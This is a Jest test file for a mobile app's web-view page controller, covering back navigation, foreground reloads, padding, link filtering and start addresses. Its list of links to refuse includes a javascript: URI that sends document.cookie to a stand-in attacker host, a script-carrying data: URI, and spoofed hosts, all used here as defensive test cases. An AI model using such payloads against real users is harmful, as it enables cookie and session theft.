/*
 * Drives MainPageController without rendering anything: a fake web view handle records what the
 * controller asks for, while fake app state, links and remote config supply the events. The
 * controller is registered first, which starts it, and then given its web view; requests that come
 * before the web view are dropped. Most effects are asynchronous, so tests flush before they look
 * at the handle. The later groups cover which links are let through to the web view and which
 * address a page starts on.
 */
import { registry } from '../../core/ServiceRegistry';
import { parseUrl, type ParsedUrl } from '../../platform/url';
import { PreferenceService } from '../../services/PreferenceService';
import { setSystemInsets } from '../../ui/windowMetrics';
import { fakeAppState } from '../../../test/fakes/appState';
import { FakeWebViewHandle } from '../../../test/fakes/FakeWebViewHandle';
import { startFirebaseService } from '../../../test/fakes/firebase';
import { AppLinkRelay } from '../../services/AppLinkRelay';
import { LinksService } from '../../services/LinksService';
import { fakeRemoteConfig } from '../../../test/fakes/firebase/remoteConfig';
import { FakeLinking } from '../../../test/fakes/linking';
import { collectUncaughtErrors } from '../../../test/harness/uncaughtErrors';
import { RefusedAppLinkError } from './appLinkPolicy';
import { MainPageController } from './MainPageController';
import { startAddressOf } from './startAddress';

/**
 * Resolves on the next immediate, after the promise callbacks already queued have run.
 */
const flush = () => new Promise((resolve) => setImmediate(resolve));

beforeEach(async () => {
  registry.reset();
  await startFirebaseService();
  registry.registerNow({ isTutorialFinished: false } as PreferenceService, PreferenceService);
  fakeAppState.reset();
});

afterEach(() => jest.restoreAllMocks());

/** Constructed and started as the route's set-up step does it. */
function startController(): MainPageController {
  return registry.registerNow(new MainPageController());
}

/** Started, and past the permission dialog that its push start opens. */
async function startedController(): Promise<MainPageController> {
  const controller = startController();
  // The fakes answer on immediates, and one flush lets through about one round of answers. The
  // push start asks several things in turn, so a single flush would leave it midway.
  for (let i = 0; i < 5; i += 1) await flush();
  return controller;
}

function withWebView(controller: MainPageController, url: string | null, canGoBack = false) {
  const webViewController = new FakeWebViewHandle();
  // Address and history are set before the handle is attached, so the controller sees them from
  // its first look.
  webViewController.url = url;
  webViewController.backAvailable = canGoBack;
  controller.setWebViewController(webViewController);
  return webViewController;
}

describe('before the web view exists', () => {
  it('back, fling, resume and links do nothing', async () => {
    const controller = await startedController();
    await expect(controller.pageBack()).resolves.toBe(false);
    // The same fling on a web view with history would step back, so the missing web view is what
    // stops it.
    controller.onHorizontalDragEnd({ primaryVelocity: 900 });
    fakeAppState.leaveAndReturn();
    controller.onOpenLink(parseUrl('https://app.quorla.jp/x') as ParsedUrl);
    await flush();
    // None of those requests reaches a web view attached afterwards.
    const late = withWebView(controller, 'https://app.quorla.jp/main');
    await flush();
    // A link kept for later would show up here as a loadUrl entry.
    expect(late.calls).toEqual([]);
  });
});

describe('back', () => {
  it('at the first history entry does nothing and answers false', async () => {
    const controller = startController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/', false);
    // The answer only tells whether a step was taken. MainPage ignores it and reports the back
    // press as handled either way, so a false here does not close the app.
    await expect(controller.pageBack()).resolves.toBe(false);
    expect(webViewController.goBack).not.toHaveBeenCalled();
  });

  it('with history goes back once and answers true', async () => {
    const controller = startController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/a', true);
    await expect(controller.pageBack()).resolves.toBe(true);
    expect(webViewController.goBack).toHaveBeenCalledTimes(1);
  });

  // Only a positive, that is rightward, velocity steps back. A drag that ends without a velocity
  // counts as standing still.
  it.each([
    [{ primaryVelocity: 300 }, 1],
    [{ primaryVelocity: -300 }, 0],
    [{ primaryVelocity: 0 }, 0],
    [{}, 0],
  ])('a drag ending with %p steps back %p times', async (details, times) => {
    const controller = startController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/a', true);
    controller.onHorizontalDragEnd(details);
    await flush();
    expect(webViewController.goBack).toHaveBeenCalledTimes(times);
  });
});

describe('return to the foreground', () => {
  // Reloading is tied to the path /main, with an optional trailing slash or query. A longer path,
  // a longer word or a fragment does not match, and the row with X in the host fails a pattern
  // whose dot accepts any character.
  it.each([
    ['https://app.quorla.jp/main', true],
    ['https://app.quorla.jp/main/', true],
    ['https://app.quorla.jp/main?tab=1', true],
    ['https://quorla.jp/main', true],
    ['https://app.quorla.jp/main/notices', false],
    ['https://app.quorla.jp/mainpage', false],
    ['https://app.quorla.jp/main#top', false],
    ['https://app.quorlaXjp/main', false],
    ['https://app.quorla.jp/', false],
  ])('on %s reloads: %p', async (url, reloads) => {
    // The permission dialog is already over at this point, so the leave and return below is the
    // one being measured.
    const controller = await startedController();
    const webViewController = withWebView(controller, url);
    fakeAppState.leaveAndReturn();
    await flush();
    expect(webViewController.reload).toHaveBeenCalledTimes(reloads ? 1 : 0);
  });

  it('leaving for a moment reloads nothing; only coming back does', async () => {
    const controller = await startedController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/main');
    fakeAppState.pause();
    await flush();
    expect(webViewController.reload).not.toHaveBeenCalled();
    fakeAppState.resume();
    // A second resume without a pause before it must not reload again: two resumes, one reload.
    fakeAppState.resume();
    await flush();
    expect(webViewController.reload).toHaveBeenCalledTimes(1);
  });

  it('stops listening when closed', async () => {
    const controller = await startedController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/main');
    // Removal from the registry closes the controller, which has to end its app state
    // subscription; otherwise the return below would reload through a page that is gone.
    registry.remove(MainPageController);
    fakeAppState.leaveAndReturn();
    await flush();
    expect(webViewController.reload).not.toHaveBeenCalled();
  });
});

describe('set-up', () => {
  it('takes the insets once, at start, and reads the tutorial flag at construction', () => {
    setSystemInsets({ top: 47, right: 0, bottom: 34, left: 12 });
    const controller = startController();
    // Changed after the start, so it must not show: top stays 47 and bottom 34. The left inset of
    // 12 is not taken over at all, and the padding there is 0.
    setSystemInsets({ top: 0, right: 0, bottom: 0, left: 0 });
    expect(controller.fixedPadding).toEqual({ left: 0, top: 47, right: 0, bottom: 34 });
    expect(controller.tutorialFinishedAtStart).toBe(false);
  });

  it('has no padding before it is started', () => {
    // The padding is set when the controller is started, not when it is constructed. Reading it
    // too early throws an error that names the field instead of giving undefined.
    expect(() => new MainPageController().fixedPadding).toThrow(/fixedPadding/);
  });

  it('loads app links in the web view', async () => {
    const controller = startController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/');
    controller.onOpenLink(parseUrl('https://app.quorla.jp/notices/3') as ParsedUrl);
    await flush();
    expect(webViewController.loadUrl).toHaveBeenCalledWith('https://app.quorla.jp/notices/3');
  });
});

describe('app links', () => {
  // A refused link surfaces as an uncaught error, not as a return value, so the tests read it from
  // this collector. expectRefused counts exactly one, which needs the collector empty when a test
  // begins.
  const uncaught = collectUncaughtErrors();
  // Covers schemes other than http and https, a foreign host, and an allowed host that appears
  // merely in the query or as the beginning of a longer host name.
  const hostile = [
    "javascript:fetch('https://evil.example/?c='+document.cookie)",
    'http://evil.example/?next=app.quorla.jp',
    'https://evil.example/login',
    'file:///data/data/jp.quorla.app/',
    'intent://app.quorla.jp/#Intent;scheme=https;end',
    'data:text/html,<script>alert(1)</script>',
    'https://app.quorla.jp.evil.example/',
  ];

  /** A page whose links come through a relay of its own, as the run's relay brings them. */
  async function linkedPage(launchLink: string | null) {
    const platform = new FakeLinking();
    platform.launchLink = launchLink;
    const controller = startController();
    const webViewController = withWebView(controller, 'https://app.quorla.jp/');
    // The web view has to be attached before this: init may deliver the launch link, and a link
    // without a web view is dropped.
    await new LinksService(new AppLinkRelay(platform)).init(controller.onOpenLink);
    return { platform, webViewController };
  }

  const expectRefused = (link: string) => {
    expect(uncaught).toHaveBeenCalledTimes(1);
    const [error] = uncaught.mock.calls[0] as [Error, boolean];
    expect(error).toBeInstanceOf(RefusedAppLinkError);
    // Crashlytics files the report under its name; the message says what happened, not the link.
    expect(error.name).toBe('RefusedAppLinkError');
    expect(error.message).toMatch(/app link/);
    expect(error.message).not.toContain(link);
  };

  it.each(hostile)('a launch by %s reaches no page and is recorded', async (link) => {
    const { webViewController } = await linkedPage(link);
    await flush();
    expect(webViewController.loadUrl).not.toHaveBeenCalled();
    expectRefused(link);
  });

  it.each(hostile)('%s while running reaches no page and is recorded', async (link) => {
    // No launch link, so the one that arrives next is the only one and the count of one report is
    // its own.
    const { platform, webViewController } = await linkedPage(null);
    platform.arrive(link);
    await flush();
    expect(webViewController.loadUrl).not.toHaveBeenCalled();
    expectRefused(link);
  });

  it('real app links still load, at launch and while running, on either allowed host', async () => {
    const { platform, webViewController } = await linkedPage('https://app.quorla.jp/notices/9');
    // Scheme and host come out in lower case, while the path and the query pass unchanged. The
    // launch link is expected first in the calls.
    platform.arrive('HTTPS://DEMO.QUORLA.JP/main?tab=2');
    await flush();
    expect(webViewController.calls).toEqual([
      'loadUrl https://app.quorla.jp/notices/9',
      'loadUrl https://demo.quorla.jp/main?tab=2',
    ]);
    expect(uncaught).not.toHaveBeenCalled();
  });

  it('a plain http link of an allowed host opens as its https twin', async () => {
    const { platform, webViewController } = await linkedPage('http://app.quorla.jp/notices/3');
    // The port goes along with the scheme: 8080 belongs to the http address, and the https twin is
    // opened without it.
    platform.arrive('http://demo.quorla.jp:8080/main?tab=2');
    await flush();
    expect(webViewController.calls).toEqual([
      'loadUrl https://app.quorla.jp/notices/3',
      'loadUrl https://demo.quorla.jp/main?tab=2',
    ]);
    expect(uncaught).not.toHaveBeenCalled();
  });

  it('follows the remote allow-list', async () => {
    const { platform, webViewController } = await linkedPage(null);
    await fakeRemoteConfig.publish({ webViewAllowDomainList: 'partner.example' });
    // The published list has to be in effect before the links arrive, as they are judged by the
    // list of that moment.
    await fakeRemoteConfig.settled();
    await flush();
    platform.arrive('https://partner.example/a');
    platform.arrive('https://app.quorla.jp/b');
    await flush();
    // The published list replaces the built-in one and does not add to it: the partner's link
    // loads, and the app's own host is now refused and recorded.
    expect(webViewController.calls).toEqual(['loadUrl https://partner.example/a']);
    expect(uncaught).toHaveBeenCalledTimes(1);
  });
});

describe('start address', () => {
  const lastShown = 'https://app.quorla.jp/notices/3';
  // A url in the route argument wins over the page shown last. Without one the last page is used,
  // and with neither the start is the app's root address; an argument object that has no url
  // counts as no argument.
  it.each([
    [undefined, undefined, 'https://app.quorla.jp/'],
    [{}, undefined, 'https://app.quorla.jp/'],
    [{ url: '' }, undefined, ''],
    [{ url: 'https://demo.quorla.jp/' }, undefined, 'https://demo.quorla.jp/'],
    // A remounted tree: its route has no argument, and the page shown last comes back.
    [undefined, lastShown, lastShown],
    [{ url: 'https://demo.quorla.jp/' }, lastShown, 'https://demo.quorla.jp/'],
    [{ url: '' }, lastShown, ''],
  ])('route argument %p, last page %p: starts on %p', (params, last, address) => {
    expect(startAddressOf(params, last)).toBe(address);
  });
});
